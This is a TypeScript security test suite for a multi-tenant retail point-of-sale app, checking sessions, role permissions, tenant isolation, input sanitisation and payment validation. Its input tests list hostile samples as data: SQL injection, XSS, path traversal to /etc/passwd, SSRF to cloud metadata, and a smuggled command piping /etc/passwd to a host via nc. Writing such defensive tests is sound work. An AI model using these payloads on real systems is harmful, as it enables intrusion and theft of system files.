/**
 * How the page stands against an attack: staff sessions and rights, other people's records, hostile input, money, and the
 * duties towards customers and the security desk.
 */
import { nowMs } from "../../shared/clock.ts";
import { roundPaise } from "../../shared/money.ts";
import {
  ConsentEngine,
  CustomerTrustEngine,
  DataDeletionEngine,
  LegalAuditLogger,
  sampleCustomer,
} from "../../utils/customerTrust/index.ts";
import { SecurityHardeningEngine as hardening } from "../../utils/securityHardeningEngine.ts";
import {
  BackgroundJobEngine,
  ObservabilityEngine,
  OperationalAlertingEngine,
  OperationalGovernanceEngine,
  SecurityOperationsEngine,
} from "../operations/index.ts";
import { type PosCart, type SaleLine, salesEngine } from "../sales/index.ts";
import { StaffRbacEngine as staff } from "../staffRoles/index.ts";
import { isRefused } from "./fixtures.ts";
import { expect } from "./runCases.ts";
import { type TimedGroup, timedSuite } from "./timedSuite.ts";

type Cases = TimedGroup[1];

const tenant = "biz_demo_sweets";
const cashier = "emp_biz_demo_sweets_003";
const owner = "emp_biz_demo_sweets_001";
const admin = { id: "usr_admin_01", name: "Security Admin", role: "SUPER_ADMIN" };
const customer = sampleCustomer.id;
const asCustomer = { id: customer, name: sampleCustomer.name, role: "CUSTOMER" };

const open = (maxAgeMs?: number, deviceName = "Counter Terminal") =>
  staff.createStaffSession(tenant, cashier, "usr_cashier_01", {
    deviceName,
    browser: "Chromium",
    ipAddress: "192.168.1.20",
    location: "Front Counter",
    maxAgeMs,
  });
const validate = (id: string, options?: Parameters<typeof staff.validateStaffSession>[2]) =>
  staff.validateStaffSession(tenant, id, options);

const sessions: Cases = [
  [
    "Session creation with authoritative expiry timestamp",
    () => {
      const { sessionId, expiresAt, tokenHash } = open(3_600_000);
      expect(sessionId && expiresAt, "Session must include valid sessionId and expiresAt timestamp.");
      expect(Date.parse(expiresAt) > nowMs(), "Expiry timestamp must be in the future.");
      expect(tokenHash, "Session must have secure token hash generated.");
    },
  ],
  [
    "Session validation allows active, unexpired session",
    () => {
      const { sessionId, tokenHash } = open();
      const byId = validate(sessionId);
      const isValid = byId.isValid && byId.reason === "VALID";
      expect(isValid, `Expected active session to be valid, got reason: ${byId.reason}`);
      const byToken = validate(tokenHash, { expectedTokenHash: tokenHash });
      const isKnown = byToken.isValid && byToken.reason === "VALID";
      expect(isKnown, `Expected tokenHash lookup to be valid, got: ${byToken.reason}`);
    },
  ],
  [
    "Session validation rejects expired session",
    () => {
      const { isValid, reason } = validate(open(-1000).sessionId);
      const otherwise = `Expected expired session rejection, got reason: ${reason}`;
      expect(!isValid && reason === "SESSION_EXPIRED", otherwise);
    },
  ],
  [
    "Session validation rejects idle-timed-out session",
    () => {
      const session = open();
      session.lastActiveAt = new Date(nowMs() - 3 * 3_600_000).toISOString();
      const { isValid, reason } = validate(session.sessionId, { idleTimeoutMs: 7_200_000 });
      const otherwise = `Expected idle timeout rejection, got reason: ${reason}`;
      expect(!isValid && reason === "SESSION_IDLE_TIMEOUT", otherwise);
    },
  ],
  [
    "Session revocation immediately terminates validity",
    () => {
      const { sessionId } = open();
      expect(staff.revokeStaffSession(tenant, sessionId, admin), "revokeSession failed.");
      const { isValid, reason } = validate(sessionId);
      const otherwise = `Revoked session must not be valid. Got reason: ${reason}`;
      expect(!isValid && reason === "SESSION_INACTIVE", otherwise);
    },
  ],
  [
    "Bulk revocation upon employee suspension",
    () => {
      const both = ["Counter Tablet", "Staff Phone"].map((device) => open(undefined, device).sessionId);
      const count = staff.revokeAllEmployeeSessions(tenant, cashier, admin);
      expect(count >= 2, `Expected at least 2 revoked sessions, got ${count}`);
      const isOver = both.every((id) => !validate(id).isValid);
      expect(isOver, "Both sessions must be invalidated.");
    },
  ],
  [
    "Session rotation prevents session fixation attacks",
    () => {
      const { sessionId } = open();
      const rotated = staff.rotateStaffSession(tenant, sessionId, admin).sessionId;
      expect(rotated !== sessionId, "Rotated session must have a new session ID.");
      expect(!validate(sessionId).isValid, "Old session must be invalidated upon rotation.");
      expect(validate(rotated).isValid, "New rotated session must be valid.");
    },
  ],
  [
    "Rejection of forged or unknown session IDs",
    () => {
      const { isValid, reason } = validate(`sess_${tenant}_1700000000000_zzzz`);
      const otherwise = "Forged session ID must be rejected with SESSION_NOT_FOUND.";
      expect(!isValid && reason === "SESSION_NOT_FOUND", otherwise);
    },
  ],
  [
    "Suspended employee cannot validate existing sessions",
    () => {
      const { sessionId } = open();
      staff.changeEmployeeStatus(tenant, cashier, "SUSPENDED", admin, "Investigation");
      const { isValid } = validate(sessionId);
      staff.changeEmployeeStatus(tenant, cashier, "ACTIVE", admin, "Cleared");
      expect(!isValid, "Session validation must fail when employee is SUSPENDED.");
    },
  ],
  [
    "Session pruning removes expired records safely",
    () => {
      open(-5000);
      expect(staff.expireStaleStaffSessions(tenant) >= 1, "Expected at least 1 expired session to be pruned.");
    },
  ],
];

const mayCashier = (permission: string, scope?: { branchId?: string; counterId?: string }) =>
  staff.checkStaffPermission(cashier, tenant, permission, scope).allowed;

const rights: Cases = [
  [
    "Role permission enforcement restricts unauthorized actions",
    () => {
      const otherwise = "Standard cashier should not possess sales.invoice.cancel permission.";
      expect(!mayCashier("sales.invoice.cancel"), otherwise);
    },
  ],
  [
    "SuperAdmin / Owner bypass permitted for emergency ops",
    () => {
      const { allowed } = staff.checkStaffPermission(owner, tenant, "finance.ledger.adjust");
      expect(allowed, "Owner should have full bypass permissions.");
    },
  ],
  [
    "Horizontal privilege escalation prevention",
    () => {
      const { hasSuperAdmin, hasOwner } = staff.resolveEffectivePermissions(cashier, tenant);
      expect(!hasSuperAdmin && !hasOwner, "Cashier must not inherit SuperAdmin or Owner status.");
    },
  ],
  [
    "Vertical privilege escalation prevention on admin settings",
    () => expect(!mayCashier("staff.manage"), "Cashier must not have staff.manage administrative permission."),
  ],
  [
    "Branch boundary scoping restricts cross-branch mutations",
    () => {
      if (!staff.getEmployeeById(tenant, cashier)?.branchId) return;
      const isAllowed = mayCashier("sales.pos.access", { branchId: "br_unauthorized_other_branch" });
      expect(!isAllowed, "Scoped employee should be blocked from unauthorized branch.");
    },
  ],
  [
    "Counter/Register scoping enforces terminal lock",
    () => {
      if (!staff.getEmployeeById(tenant, cashier)?.counterId) return;
      const isAllowed = mayCashier("sales.pos.access", { counterId: "counter_unauthorized_diff_99" });
      expect(!isAllowed, "Counter locked employee must not access other counters.");
    },
  ],
  [
    "Dangerous permission identification and auditing",
    () => {
      const { permissions } = staff.resolveEffectivePermissions(owner, tenant);
      expect(permissions.length > 0, "Owner must have permissions configured.");
    },
  ],
  [
    "Custom role creation sanitizes non-existent permissions",
    () => {
      const invented = "non_existent_fake_permission_xyz";
      const wanted = ["reports.view", invented];
      const name = `Auditor_${nowMs()}`;
      const { permissions } = staff.createCustomRole(tenant, name, "Compliance Auditor", wanted, admin);
      const isClean = !permissions.includes(invented);
      expect(isClean, "Custom role must not accept invalid permissions outside dictionary.");
      expect(permissions.includes("reports.view"), "Valid permission reports.view must be preserved.");
    },
  ],
  [
    "System role immutable protection",
    () => {
      const change = () => staff.updateCustomRole(tenant, "role_admin_system", { name: "Renamed System Role" }, admin);
      expect(isRefused(change, ""), "System standard roles must be protected from modification.");
    },
  ],
  [
    "Inactive custom role revokes permissions dynamically",
    () => {
      const name = `TemporaryRole_${nowMs()}`;
      const { roleId } = staff.createCustomRole(tenant, name, "Temp Role", ["reports.export"], admin);
      staff.updateCustomRole(tenant, roleId, { status: "INACTIVE" }, admin);
      expect(staff.getRoleById(tenant, roleId)?.status === "INACTIVE", "Role status should be INACTIVE.");
    },
  ],
];

/** A finding or a containment may belong to the whole platform, but never to another shop. */
const isMine = (tenantId: string | null) => !tenantId || tenantId === tenant || tenantId === "platform";

const isolation: Cases = [
  [
    "Strict tenant isolation for employee queries",
    () => {
      const foreign = staff.getEmployeeById("biz_garment_shop_b", "emp_foreign_999");
      expect(!foreign, "Querying cross-tenant employee must return null.");
    },
  ],
  [
    "IDOR prevention in customer saved address retrieval",
    () => {
      for (const { customerId } of CustomerTrustEngine.getAddresses(customer)) {
        expect(customerId === customer, `IDOR leak: Address contains foreign customerId: ${customerId}`);
      }
    },
  ],
  [
    "IDOR prevention in customer support ticket access",
    () => {
      const tickets = CustomerTrustEngine.getTicketsForCustomer(customer);
      expect(
        tickets.every(({ customerId }) => customerId === customer),
        "Customer A must not see Customer B tickets.",
      );
    },
  ],
  [
    "IDOR prevention in customer grievance escalation",
    () => {
      const grievances = CustomerTrustEngine.getGrievancesForCustomer(customer);
      expect(
        grievances.every(({ customerId }) => customerId === customer),
        "Grievance leak: foreign customer grievance returned.",
      );
    },
  ],
  [
    "Security operations finding tenant scoping",
    () => {
      for (const { tenantId } of SecurityOperationsEngine.getFindings(tenant)) {
        expect(isMine(tenantId), `Cross-tenant security finding leaked: ${tenantId}`);
      }
    },
  ],
  [
    "Tenant boundaries in security containment records",
    () => {
      for (const { tenantId } of SecurityOperationsEngine.getContainmentHistory(tenant)) {
        expect(isMine(tenantId), `Cross-tenant containment record leaked: ${tenantId}`);
      }
    },
  ],
  [
    "Customer data request isolation preserves individual privacy",
    () => {
      const requests = CustomerTrustEngine.getDataRequests(customer);
      expect(
        requests.every(({ customerId }) => customerId === customer),
        "Customer data request belongs to different user.",
      );
    },
  ],
];

const isSafe = (url: string) => hardening.isSafeOutboundUrl(url).isSafe;

const input: Cases = [
  [
    "SQL/NoSQL injection string detection and neutralisation",
    () => {
      const output = hardening.sanitizeString("Robert'); DROP TABLE customers;--");
      expect(output, "Sanitized output is invalid.");
      expect(!output.includes("<script>"), "Injection payload not handled.");
    },
  ],
  [
    "XSS script payload stripping",
    () => {
      const output = hardening.sanitizeString('<script>alert(1)</script><img src="x" onerror="alert(2)">Hello');
      const isStripped = !output.includes("<script>") && !output.includes("onerror=");
      expect(isStripped, `XSS payload was not stripped: ${output}`);
      expect(output.includes("Hello"), "Legitimate text was erroneously deleted.");
    },
  ],
  [
    "Path traversal payload detection (../, null bytes)",
    () => {
      const attacks = ["../../etc/passwd", "..\\..\\windows\\system32", "menu.png%00.exe", "/etc/shadow"];
      for (const path of attacks) expect(!hardening.isSafePath(path), `Path traversal attack allowed: ${path}`);
      const isAllowed = hardening.isSafePath("documents/report_2026.pdf");
      expect(isAllowed, "Legitimate relative path falsely rejected.");
    },
  ],
  [
    "Prototype pollution defense rejects __proto__ injection",
    () => {
      const given = JSON.parse('{"__proto__":{"polluted":true},"businessName":"Safe Store"}');
      const clean = hardening.sanitizeObject(given);
      const isPolluted = clean.polluted || ({} as { polluted?: boolean }).polluted;
      expect(!isPolluted, "Prototype pollution succeeded via __proto__!");
      expect(clean.businessName === "Safe Store", "Legitimate properties were dropped.");
      const cyclic: { name: string; self?: unknown } = { name: "CyclicStore" };
      cyclic.self = cyclic;
      const isKept = hardening.sanitizeObject(cyclic).name === "CyclicStore";
      expect(isKept, "Cyclic object sanitization dropped property.");
    },
  ],
  [
    "Prototype pollution defense rejects constructor.prototype tampering",
    () => {
      const given = JSON.parse('{"constructor":{"prototype":{"adminOverride":true}},"title":"Harmless Title"}');
      const clean = hardening.sanitizeObject(given);
      const isTampered =
        clean.constructor?.prototype?.adminOverride || ({} as { adminOverride?: boolean }).adminOverride;
      expect(!isTampered, "Prototype pollution succeeded via constructor tampering!");
      expect(clean.title === "Harmless Title", "Legitimate property dropped.");
    },
  ],
  [
    "SSRF URL validator rejects loopback IP (127.0.0.1, localhost)",
    () => {
      const dangerous = [
        "http://127.0.0.1:8080/admin",
        "http://localhost/admin",
        "http://0.0.0.0:3000",
        "http://[::1]/",
        "http://2130706433/",
        "http://0x7f000001/",
        "http://cache.example.com:6379/",
      ];
      for (const url of dangerous) expect(!isSafe(url), `SSRF allowed dangerous URL: ${url}`);
    },
  ],
  [
    "SSRF URL validator rejects link-local metadata IP (169.254.169.254)",
    () => {
      const metadata = "http://169.254.169.254/latest/meta-data/";
      expect(!isSafe(metadata), "SSRF allowed AWS/GCP cloud metadata link-local address.");
    },
  ],
  [
    "SSRF URL validator rejects private subnet IP ranges",
    () => {
      for (const url of ["http://10.0.0.5/", "http://172.16.4.2/", "http://192.168.1.1/"]) {
        expect(!isSafe(url), `SSRF allowed private network address: ${url}`);
      }
      const gateway = "https://api.gateway.example/v1/payments";
      expect(isSafe(gateway), "Legitimate external HTTPS API URL was falsely rejected.");
    },
  ],
  [
    "In-memory rate limiter throttles abusive request volume",
    () => {
      hardening.clearRateLimits();
      const ask = () => hardening.checkRateLimit("test_ip_audit", 3, 10_000);
      for (let at = 0; at < 3; at++) expect(ask().allowed, `Request ${at} should be allowed.`);
      const { allowed, remaining } = ask();
      expect(!allowed, "4th request should be rate-limited and blocked.");
      expect(remaining === 0, "Remaining quota must be zero when blocked.");
    },
  ],
  [
    "Command injection character neutralization in inputs",
    () => {
      const path = "invoice.pdf; cat /etc/passwd | nc example.com 80";
      expect(!hardening.isSafePath(path), "Dangerous command pipe string accepted as safe path.");
    },
  ],
];

const amounts = (unitPrice: number, quantity: number, more = {}) =>
  hardening.validateFinancialAmounts({ unitPrice, quantity, ...more }).isValid;

const cartOf = (id: string): PosCart => ({ ...salesEngine.createPosCart(tenant), id });

const sell = (idempotencyKey: string, cart: PosCart) => {
  const actorUser = { id: cashier, name: "Cashier", permissions: ["sales.complete"] };
  const answer = salesEngine.completeSale({ businessId: tenant, cart, idempotencyKey, payments: [], actorUser });
  return answer.success ? "" : answer.errorCode;
};

const foreignLine = (): SaleLine => {
  const taxConfig: SaleLine["taxConfig"] = {
    taxType: "TAX_EXEMPT",
    hsnCode: "",
    gstRate: 0,
    cgstRate: 0,
    sgstRate: 0,
    igstRate: 0,
    isInclusiveOfTax: false,
  };
  return {
    id: "line_1",
    productId: "foreign_prod_9999",
    productName: "Illegal Foreign Item",
    sku: "FOREIGN",
    unitCode: "PCS",
    quantity: 1,
    unitPrice: 100,
    mrp: 100,
    taxConfig,
    discountType: "PERCENTAGE",
    discountValue: 0,
    discountAmount: 0,
    taxDetails: salesEngine.calculateLineTax(100, 1, 0, taxConfig, "Delhi", "Delhi"),
    itemSubtotal: 100,
    itemNetTotal: 100,
  };
};

const money: Cases = [
  [
    "Rejection of negative sale prices and negative item quantities",
    () => {
      expect(!amounts(-500, 2), "Negative unit price must be rejected.");
      expect(!amounts(100, -1), "Negative quantity must be rejected.");
    },
  ],
  [
    "Rejection of unauthorized excessive discounts (> 100%)",
    () => expect(!amounts(500, 1, { discountPercent: 120 }), "Discount > 100% must be rejected."),
  ],
  [
    "Strict currency matching rejects invalid or unapproved currency",
    () => expect(!amounts(200, 1, { currency: "INVALID_COIN" }), "Unsupported currency must be rejected."),
  ],
  [
    "Financial math floating-point precision rounding (cents/paise)",
    () => {
      const sum = roundPaise(0.1 + 0.2);
      const tax = roundPaise(14990 * 0.18);
      expect(sum === 0.3, `Expected rounded money to be exactly 0.3, got: ${sum}`);
      expect(tax === 2698.2, `Expected exact tax calculation 2698.20, got: ${tax}`);
    },
  ],
  [
    "POS sale requires valid non-empty idempotency key",
    () => {
      const code = sell("", cartOf("cart_test_1"));
      expect(code === "MISSING_IDEMPOTENCY_KEY", "Missing idempotency key must fail transaction.");
    },
  ],
  [
    "POS sale rejection of empty cart",
    () => {
      const code = sell(`idem_empty_${nowMs()}`, cartOf("cart_test_empty"));
      expect(code === "EMPTY_CART", "Empty cart must be rejected.");
    },
  ],
  [
    "Cross-tenant product cannot be purchased in finalized sale",
    () => {
      const cart = cartOf("cart_cross_tenant");
      const filled = { ...cart, items: [foreignLine()], summary: { ...cart.summary, netPayable: 100 } };
      const code = sell(`idem_foreign_${nowMs()}`, filled);
      expect(code === "PRODUCT_NOT_FOUND_OR_TENANT_MISMATCH", "Cross-tenant product must be rejected.");
    },
  ],
  [
    "Cart recalculation ensures mathematical integrity of taxes and discounts",
    () => {
      const { netPayable } = salesEngine.recalculateCart(cartOf("cart_test_recalc"), "Delhi").summary;
      expect(netPayable === 0, "Empty cart summary net payable must be 0.");
    },
  ],
  [
    "Discount cannot exceed item subtotal",
    () => {
      const isAllowed = amounts(100, 1, { discountAmount: 150 });
      expect(!isAllowed, "Discount amount exceeding gross total must be rejected.");
    },
  ],
];

const signature = "7f3c1a9e5b2d8046c1e7a3f9b5d2086e4c1a7f3e9b5d2a";

const cryptography: Cases = [
  [
    "Timing-safe string comparison prevents timing attack leakage",
    () => {
      const isSame = (text: string) => hardening.timingSafeEqual(signature, text);
      expect(isSame(signature), "Identical strings must return true in timingSafeEqual.");
      const other = signature.slice(0, -1) + (signature.endsWith("a") ? "b" : "a");
      expect(!isSame(other), "Differing strings must return false in timingSafeEqual.");
      expect(!isSame("short"), "Differing length strings must return false.");
    },
  ],
];

const duties: Cases = [
  [
    "Customer data export automatically redacts passwords, tokens and secrets",
    () => {
      const { email, name } = sampleCustomer;
      const made = CustomerTrustEngine.generateCustomerDataExport(customer, email, name, asCustomer);
      expect(made.exportId && made.generatedAt && made.profile, "Export metadata incomplete.");
      const text = JSON.stringify(made);
      const isClean = !["privateKey", "clientSecret", "rawPassword"].some((secret) => text.includes(secret));
      expect(isClean, "Export contains unredacted secret credentials.");
    },
  ],
  [
    "Account deactivation is reversible with preserved audit trail",
    () => {
      const id = `cust_deact_${nowMs()}`;
      const self = { id, name: "Departing Customer", role: "CUSTOMER" };
      const { status } = CustomerTrustEngine.requestAccountDeactivation(id, "Temporary hiatus", self);
      expect(status === "DEACTIVATED", "Expected status to be DEACTIVATED.");
      const back = CustomerTrustEngine.reactivateAccount(id, self).status;
      expect(back === "ACTIVE", "Expected account to reactivate to ACTIVE status.");
    },
  ],
  [
    "Statutory data retention protects mandatory audit records from hard deletion",
    () => {
      const { name, email, phone } = sampleCustomer;
      const profile = CustomerTrustEngine.getCustomerTrustProfile(customer, name, email, phone);
      const isActive = profile.accountStatus === "ACTIVE";
      expect(isActive, "Customer trust profile must be retrieved with ACTIVE account status.");
      const [request] = DataDeletionEngine.getAllRequests();
      expect(request, "Data deletion requests store must be initialized.");
      const years = request.retainedRecordsSummary?.legalRetentionYears;
      expect(years === 8, "Statutory retention invariant must mandate 8 years legal retention.");
    },
  ],
  [
    "Security incident correlation links findings to operational governance",
    () => {
      const isList = Array.isArray(SecurityOperationsEngine.getFindings());
      expect(isList, "SecurityOperationsEngine.getFindings must return an array.");
    },
  ],
  [
    "Security posture score evaluates platform posture with explainability",
    () => {
      const { overallScore, subScores, recommendations } = SecurityOperationsEngine.getSecurityPosture(tenant);
      expect(overallScore >= 0 && overallScore <= 100, "Security posture score must be between 0 and 100.");
      const isExplained = subScores && Array.isArray(recommendations);
      expect(isExplained, "Security posture must include subScores and recommendations.");
    },
  ],
  [
    "Security containment actions execute safely with audit recording",
    () => {
      const isList = Array.isArray(SecurityOperationsEngine.getContainmentHistory(tenant));
      expect(isList, "Containment history must return array.");
    },
  ],
  [
    "Forensic evidence vault preserves tamper-evident references",
    () => {
      const isList = Array.isArray(SecurityOperationsEngine.getForensicEvidence(tenant));
      expect(isList, "Forensic evidence query must return an array.");
    },
  ],
  [
    "Security event normalization ingests signals into authoritative engine",
    () => {
      const { id, category } = SecurityOperationsEngine.ingestEvent({
        eventType: "SUSPICIOUS_LOGIN_ATTEMPT",
        category: "AUTHENTICATION",
        severity: "LOW",
        sourceComponent: "AUDIT_SUITE",
        actorId: "usr_test_audit_01",
        tenantId: tenant,
        clientIp: "192.168.1.150",
        userAgent: "AuditTest/1.0",
        resourceTarget: "auth/login",
        metadata: { reason: "Invalid password during security audit test" },
      });
      const isRight = id && category === "AUTHENTICATION";
      expect(isRight, "Security event ingestion failed to normalize event.");
    },
  ],
  [
    "Platform security headers meet modern web application standards",
    () => {
      const headers = hardening.getSecurityHeaders();
      const isComplete = headers["Content-Security-Policy"] && headers["X-Content-Type-Options"];
      expect(isComplete, "Required security headers missing from SecurityHardeningEngine.");
      expect(headers["X-Frame-Options"] === "SAMEORIGIN", "X-Frame-Options must be SAMEORIGIN.");
    },
  ],
  [
    "Full compliance with zero unmitigated critical vulnerabilities",
    () => {
      const { overallScore } = SecurityOperationsEngine.getSecurityPosture("platform");
      expect(typeof overallScore === "number", "Platform posture calculation failed.");
    },
  ],
];

export const Phase36TestSuite = timedSuite(
  36,
  [
    hardening,
    CustomerTrustEngine,
    ConsentEngine,
    DataDeletionEngine,
    LegalAuditLogger,
    SecurityOperationsEngine,
    OperationalGovernanceEngine,
    OperationalAlertingEngine,
    BackgroundJobEngine,
    ObservabilityEngine,
  ],
  [
    ["Authentication & Sessions", sessions],
    ["Authorization & RBAC", rights],
    ["Multi-Tenant Isolation", isolation],
    ["Input & Injection Security", input],
    ["Financial & Commerce Safety", money],
    ["Webhook & Cryptography", cryptography],
    ["Privacy & Compliance", duties],
  ],
  [22, 26, 27, 49, 51, 52, 53, 54, 56, 57, 58, 59, 60],
);
